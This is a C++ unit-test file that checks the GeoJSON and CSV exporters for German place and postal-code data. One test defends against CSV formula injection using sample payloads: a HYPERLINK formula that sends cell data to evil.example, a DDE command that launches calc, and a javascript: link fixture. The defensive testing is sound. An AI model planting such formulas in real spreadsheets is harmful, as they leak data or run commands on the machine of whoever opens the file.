#include "data/exports.h"

#include <gtest/gtest.h>

#include <cstdlib>
#include <map>
#include <memory>
#include <stdexcept>
#include <string>
#include <variant>
#include <vector>

namespace seite {
namespace {

// Just enough of a JSON reader to read the file back strictly: any text it
// does not know is an error.
struct Json;
using JsonObject = std::map<std::string, Json>;
using JsonArray = std::vector<Json>;
struct Json {
    std::variant<std::nullptr_t, bool, double, std::string, std::shared_ptr<JsonArray>, std::shared_ptr<JsonObject>>
        value;
    const Json& operator[](const std::string& key) const
    {
        return std::get<std::shared_ptr<JsonObject>>(value)->at(key);
    }
    const JsonArray& array() const { return *std::get<std::shared_ptr<JsonArray>>(value); }
    const JsonObject& object() const { return *std::get<std::shared_ptr<JsonObject>>(value); }
    const std::string& text() const { return std::get<std::string>(value); }
};

class JsonReader {
public:
    explicit JsonReader(const std::string& text) : text_(text) {}
    Json document()
    {
        Json json = value();
        blanks();
        if (at_ != text_.size()) fail("text after the document");
        return json;
    }

private:
    [[noreturn]] void fail(const std::string& what) { throw std::runtime_error(what + " at " + std::to_string(at_)); }
    void blanks()
    {
        while (at_ < text_.size() &&
               (text_[at_] == ' ' || text_[at_] == '\n' || text_[at_] == '\r' || text_[at_] == '\t'))
            ++at_;
    }
    bool take(char c)
    {
        blanks();
        if (at_ < text_.size() && text_[at_] == c) return ++at_, true;
        return false;
    }
    void expect(char c)
    {
        if (!take(c)) fail(std::string("expected ") + c);
    }
    Json value()
    {
        blanks();
        if (take('{')) {
            auto object = std::make_shared<JsonObject>();
            if (!take('}')) {
                do {
                    blanks();
                    std::string key = string();
                    expect(':');
                    if (!object->emplace(key, value()).second) fail("key twice: " + key);
                } while (take(','));
                expect('}');
            }
            return {object};
        }
        if (take('[')) {
            auto array = std::make_shared<JsonArray>();
            if (!take(']')) {
                do array->push_back(value());
                while (take(','));
                expect(']');
            }
            return {array};
        }
        if (at_ < text_.size() && text_[at_] == '"') return {string()};
        for (const auto& [word, json] :
             {std::pair{"true", Json{true}}, std::pair{"false", Json{false}}, std::pair{"null", Json{nullptr}}})
            if (text_.compare(at_, std::string(word).size(), word) == 0) return at_ += std::string(word).size(), json;
        const std::size_t from = at_;
        if (at_ < text_.size() && text_[at_] == '-') ++at_;
        if (at_ >= text_.size() || !std::isdigit(static_cast<unsigned char>(text_[at_]))) fail("not a value");
        if (text_[at_] == '0' && at_ + 1 < text_.size() && std::isdigit(static_cast<unsigned char>(text_[at_ + 1])))
            fail("a leading zero");
        while (at_ < text_.size() && (std::isdigit(static_cast<unsigned char>(text_[at_])) || text_[at_] == '.' ||
                                      text_[at_] == 'e' || text_[at_] == 'E' || text_[at_] == '+' || text_[at_] == '-'))
            ++at_;
        return {std::strtod(text_.substr(from, at_ - from).c_str(), nullptr)};
    }
    std::string string()
    {
        if (at_ >= text_.size() || text_[at_] != '"') fail("expected a string");
        ++at_;
        std::string out;
        while (true) {
            if (at_ >= text_.size()) fail("an open string");
            const char c = text_[at_++];
            if (c == '"') return out;
            if (static_cast<unsigned char>(c) < 0x20) fail("a control character in a string");
            if (c != '\\') {
                out += c;
                continue;
            }
            const char e = text_[at_++];
            if (e == 'u') {
                const long cp = std::strtol(text_.substr(at_, 4).c_str(), nullptr, 16);
                at_ += 4;
                if (cp >= 0x80) fail("only control characters are escaped");
                out += static_cast<char>(cp);
            } else {
                const std::map<char, char> simple = {{'"', '"'},  {'\\', '\\'}, {'/', '/'},  {'n', '\n'},
                                                     {'t', '\t'}, {'r', '\r'},  {'b', '\b'}, {'f', '\f'}};
                if (!simple.count(e)) fail("an unknown escape");
                out += simple.at(e);
            }
        }
    }
    const std::string& text_;
    std::size_t at_ = 0;
};

// RFC 4180 rows, quotes doubled and line ends inside quotes.
std::vector<std::vector<std::string>> readCsv(std::string text)
{
    std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                rows.back().back() += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                rows.back().back() += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            rows.back().emplace_back();
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            rows.emplace_back(1);
            ++i;
        } else {
            rows.back().back() += c;
        }
    }
    if (rows.back() == std::vector<std::string>(1)) rows.pop_back();
    return rows;
}

PlaceLine line(std::uint64_t number, std::string code, std::string label, std::string link, std::string lon,
               std::string lat, Standing standing = Standing::Found)
{
    PlaceLine place;
    place.number = number;
    place.code = std::move(code);
    place.label = std::move(label);
    place.link = std::move(link);
    place.lon = std::strtod(lon.c_str(), nullptr);
    place.lat = std::strtod(lat.c_str(), nullptr);
    place.lonText = std::move(lon);
    place.latText = std::move(lat);
    place.standing = standing;
    return place;
}

const std::vector<PlaceLine> kLines = {
    line(1, "10117", "Berlin & \"Mitte\", \\ am Ufer", "https://a.test/?x=1&y=2", "13.39", "52.52"),
    line(2, "80331", "M\xC3\xBCnchen\tTab\nZeile", "", "11.57", "48.13"),
    line(3, "abcde", "Ohne PLZ", "mailto:x@y.test", "11.86", "50.53", Standing::NoCode),
    line(4, "99999", " Leerzeichen ", "javascript:alert(1)", "0.50", "-1.25", Standing::Guessed),
    line(5, "", "", "", "10.00", "50.00", Standing::NoCode),
};

TEST(Exports, GeoJsonReadsBackAsOnePointPerLineWithACode)
{
    const std::string text = geoJson(kLines);
    const Json document = JsonReader(text).document();
    EXPECT_EQ(document["type"].text(), "FeatureCollection");
    const JsonArray& features = document["features"].array();
    ASSERT_EQ(features.size(), 3u);
    const std::vector<std::size_t> from = {0, 1, 3};
    for (std::size_t i = 0; i < features.size(); ++i) {
        const PlaceLine& want = kLines[from[i]];
        const Json& feature = features[i];
        EXPECT_EQ(feature["type"].text(), "Feature");
        EXPECT_EQ(feature["geometry"]["type"].text(), "Point");
        const JsonArray& position = feature["geometry"]["coordinates"].array();
        ASSERT_EQ(position.size(), 2u);
        EXPECT_DOUBLE_EQ(std::get<double>(position[0].value), want.lon) << "longitude first";
        EXPECT_DOUBLE_EQ(std::get<double>(position[1].value), want.lat);
        const Json& properties = feature["properties"];
        EXPECT_EQ(properties.object().size(), 5u);
        EXPECT_DOUBLE_EQ(std::get<double>(properties["zeile"].value), static_cast<double>(want.number));
        EXPECT_EQ(properties["plz"].text(), want.code);
        EXPECT_EQ(properties["name"].text(), want.label);
        if (want.link.empty())
            EXPECT_TRUE(std::holds_alternative<std::nullptr_t>(properties["link"].value));
        else
            EXPECT_EQ(properties["link"].text(), want.link);
        EXPECT_EQ(std::get<bool>(properties["gesch\xC3\xA4tzt"].value), want.standing == Standing::Guessed);
    }
    EXPECT_EQ(JsonReader(geoJson({})).document()["features"].array().size(), 0u);
}

TEST(Exports, CsvReadsBackAsOneRowPerLine)
{
    const std::string text = csvTable(kLines);
    ASSERT_TRUE(text.starts_with("\xEF\xBB\xBF")) << "a byte-order mark for spreadsheets";
    const auto rows = readCsv(text.substr(3));
    ASSERT_EQ(rows.size(), kLines.size() + 1);
    EXPECT_EQ(rows[0], (std::vector<std::string>{"zeile", "plz", "name", "link", "lon", "lat", "gesch\xC3\xA4tzt"}));
    for (std::size_t i = 0; i < kLines.size(); ++i) {
        const PlaceLine& want = kLines[i];
        const bool onMap = want.standing != Standing::NoCode;
        EXPECT_EQ(rows[i + 1], (std::vector<std::string>{std::to_string(want.number), want.code, want.label, want.link,
                                                         onMap ? want.lonText : "", onMap ? want.latText : "",
                                                         !onMap                               ? ""
                                                         : want.standing == Standing::Guessed ? "ja"
                                                                                              : "nein"}))
            << "row " << i + 1;
    }
}

// Labels that a spreadsheet would run, as OWASP lists them.
TEST(Exports, NoCellOfTheTableIsTakenForAFormula)
{
    struct Case {
        std::string text, cell;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"Klick\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"Klick\"\")\""},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"+SUM(1,2)", "\"'+SUM(1,2)\""},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"-2+3", "'-2+3"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"Berlin = Mitte", "Berlin = Mitte"},
        {"", ""},
    };
    for (const Case& c : cases) {
        PlaceLine line;
        line.number = 1;
        line.code = c.text;
        line.label = c.text;
        line.link = c.text;
        line.standing = Standing::NoCode;
        const std::string text = csvTable({line});
        EXPECT_NE(text.find("\r\n1," + c.cell + "," + c.cell + "," + c.cell + ",,,\r\n"), std::string::npos)
            << c.text << "\n"
            << text;
    }
    RegionGrouping grouping;
    RegionGroup group;
    group.name = "=1+2";
    group.count = 3;
    grouping.groups.push_back(group);
    EXPECT_NE(groupCsvTable(grouping).find("\r\n'=1+2,3,"), std::string::npos);
}

TEST(Exports, GroupsHoldTheirPlaceAndCountOnly)
{
    RegionGrouping grouping;
    grouping.groups.push_back({"Region K\xC3\xB6ln, Rhein", "50667", 7, 3, 6.95, 50.94, "6.95", "50.94"});
    grouping.groups.push_back({"M\xC3\xBCnchen", "80331", 3, 1, 11.57, 48.13, "11.57", "48.13"});
    grouping.unplaced = 2;

    const Json document = JsonReader(groupGeoJson(grouping)).document();
    const JsonArray& features = document["features"].array();
    ASSERT_EQ(features.size(), 2u) << "what has no place is no feature";
    for (std::size_t i = 0; i < features.size(); ++i) {
        const RegionGroup& want = grouping.groups[i];
        const JsonObject& properties = features[i]["properties"].object();
        EXPECT_EQ(properties.size(), 2u);
        EXPECT_EQ(properties.at("ort").text(), want.name);
        EXPECT_DOUBLE_EQ(std::get<double>(properties.at("anzahl").value), static_cast<double>(want.count));
        EXPECT_DOUBLE_EQ(std::get<double>(features[i]["geometry"]["coordinates"].array()[0].value), want.lon);
    }

    const std::string text = groupCsvTable(grouping);
    ASSERT_TRUE(text.starts_with("\xEF\xBB\xBF"));
    EXPECT_EQ(readCsv(text.substr(3)), (std::vector<std::vector<std::string>>{
                                           {"Ort", "Anzahl", "L\xC3\xA4nge", "Breite"},
                                           {"Region K\xC3\xB6ln, Rhein", "7", "6.95", "50.94"},
                                           {"M\xC3\xBCnchen", "3", "11.57", "48.13"},
                                           {"ohne Ort auf der Karte", "2", "", ""},
                                       }));
}

}  // namespace
}  // namespace seite
